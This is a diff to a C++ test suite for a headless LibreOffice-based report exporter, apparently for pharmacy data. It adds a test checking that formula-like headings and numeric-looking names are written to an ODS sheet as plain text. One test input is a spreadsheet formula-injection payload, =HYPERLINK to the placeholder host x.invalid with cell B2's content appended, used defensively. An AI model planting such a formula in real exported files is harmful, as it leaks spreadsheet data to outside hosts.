@@ -1,10 +1,13 @@
 #include <QDir>
+#include <QJsonArray>
+#include <QJsonObject>
 #include <QProcess>
 #include <com/sun/star/text/XText.hpp>
 
 #include "framework/export/libreoffice/UnoText.h"
 #include "tests/libreoffice/OfficeTest.h"
 #include "tests/support/PharmacyFixture.h"
+#include "tests/support/PythonScripts.h"
 
 using namespace Qt::StringLiterals;
 
@@ -22,8 +25,11 @@ protected:
                          "DISPOSITIVO;CONTENIDO;MATERIAL;DOSIS;UNIDAD;ATC"_s};
         for (int i = 0; i < Products; ++i) {
             const QString code = u"0%1"_s.arg(60000 + i);
-            list << u"%1;2025;S;%1 ESP;PRODUCTO %1;Laboratorios Norte;%2;Susp;SUS;Vial;100 ml;"
-                    "Vidrio;250;mg;QJ01CA04"_s.arg(i + 1).arg(code);
+            // One name reads as a number in scientific notation.
+            const QString name = i == 1 ? u"1E5"_s : u"PRODUCTO %1"_s.arg(i + 1);
+            list << u"%1;2025;S;%1 ESP;%3;Laboratorios Norte;%2;Susp;SUS;Vial;100 ml;"
+                    "Vidrio;250;mg;QJ01CA04"_s.arg(i + 1)
+                        .arg(code, name);
             pharmacy.addArticle(code, u"PRODUCTO %1"_s.arg(i + 1));
             pharmacy.addSale(code, QDateTime(QDate(2025, 6, 1), QTime(10, 0)), 10 + i);
         }
@@ -70,4 +76,67 @@ TEST_F(HeadlessOffice, TheCompleteReportGoesToAWriterTableAndACalcSheet) {
     EXPECT_FALSE(text(0, Products).isEmpty());
     // No total row in a sheet.
     EXPECT_TRUE(text(0, Products + 1).isEmpty());
+}
+
+// Headings a stored layout gives and names that look like formulas or numbers arrive in the
+// sheet as the texts they are: content.xml holds no formula and no number for them.
+TEST_F(HeadlessOffice, HeadingsAndNamesAreTextsInTheSheet) {
+    const QString python = test::PythonWith(u"zipfile"_s);
+    ASSERT_FALSE(python.isEmpty());
+    QProcess program;
+    program.start(QStringLiteral(QUORVIAL_BINARY),
+                  {u"--headless"_s, u"--list"_s, listFile, u"--informe"_s, u"abreviado"_s,
+                   u"--guardar-layout"_s, u"Hoja"_s});
+    ASSERT_TRUE(program.waitForFinished(120000));
+    ASSERT_EQ(program.exitCode(), 0) << program.readAllStandardError().toStdString();
+    pharmacy.exec(
+        u"update DETCONFIGURACION set Title = '=HYPERLINK(\"http://x.invalid/?\"&B2;\"clic\")' "
+        "where IdContador = 1"_s);
+    pharmacy.exec(u"update DETCONFIGURACION set Title = '=1+1' where IdContador = 2"_s);
+
+    program.start(QStringLiteral(QUORVIAL_BINARY),
+                  {u"--headless"_s, u"--list"_s, listFile, u"--informe"_s, u"abreviado"_s,
+                   u"--layout"_s, u"Hoja"_s, u"--ods"_s, output(u"h.ods"_s)});
+    ASSERT_TRUE(program.waitForFinished(120000));
+    ASSERT_EQ(program.exitCode(), 0) << program.readAllStandardError().toStdString();
+
+    // Each cell of the first rows: its value type, its formula if any, and its text.
+    const QJsonArray rows = test::RunPython(python, R"(
+import json, sys, zipfile
+import xml.etree.ElementTree as tree
+ns = {'table': 'urn:oasis:names:tc:opendocument:xmlns:table:1.0',
+      'office': 'urn:oasis:names:tc:opendocument:xmlns:office:1.0',
+      'text': 'urn:oasis:names:tc:opendocument:xmlns:text:1.0'}
+content = tree.fromstring(zipfile.ZipFile(sys.argv[1]).read('content.xml'))
+rows = []
+for row in content.iter('{%s}table-row' % ns['table']):
+    cells = []
+    for cell in row.findall('table:table-cell', ns):
+        cells.append([cell.get('{%s}value-type' % ns['office']) or '',
+                      cell.get('{%s}formula' % ns['table']) or '',
+                      ''.join(cell.itertext())])
+    rows.append(cells)
+print(json.dumps(rows[:4]))
+)",
+                                            {output(u"h.ods"_s)})
+                                .array();
+    ASSERT_GE(rows.size(), 3);
+    const auto cell = [&rows](int row, int column) {
+        return rows[row].toArray()[column].toArray();
+    };
+    EXPECT_EQ(cell(0, 0)[2].toString(), u"=HYPERLINK(\"http://x.invalid/?\"&B2;\"clic\")"_s);
+    EXPECT_EQ(cell(0, 1)[2].toString(), u"=1+1"_s);
+    for (int column = 0; column < 2; ++column) {
+        EXPECT_EQ(cell(0, column)[0].toString(), u"string"_s);
+        EXPECT_TRUE(cell(0, column)[1].toString().isEmpty());
+    }
+    // The name that reads as 100000 is among the first rows, as the text it is.
+    int named = 0;
+    for (int row = 1; row < rows.size(); ++row) {
+        if (cell(row, 0)[2].toString() != u"1E5"_s)
+            continue;
+        ++named;
+        EXPECT_EQ(cell(row, 0)[0].toString(), u"string"_s);
+    }
+    EXPECT_EQ(named, 1);
 }
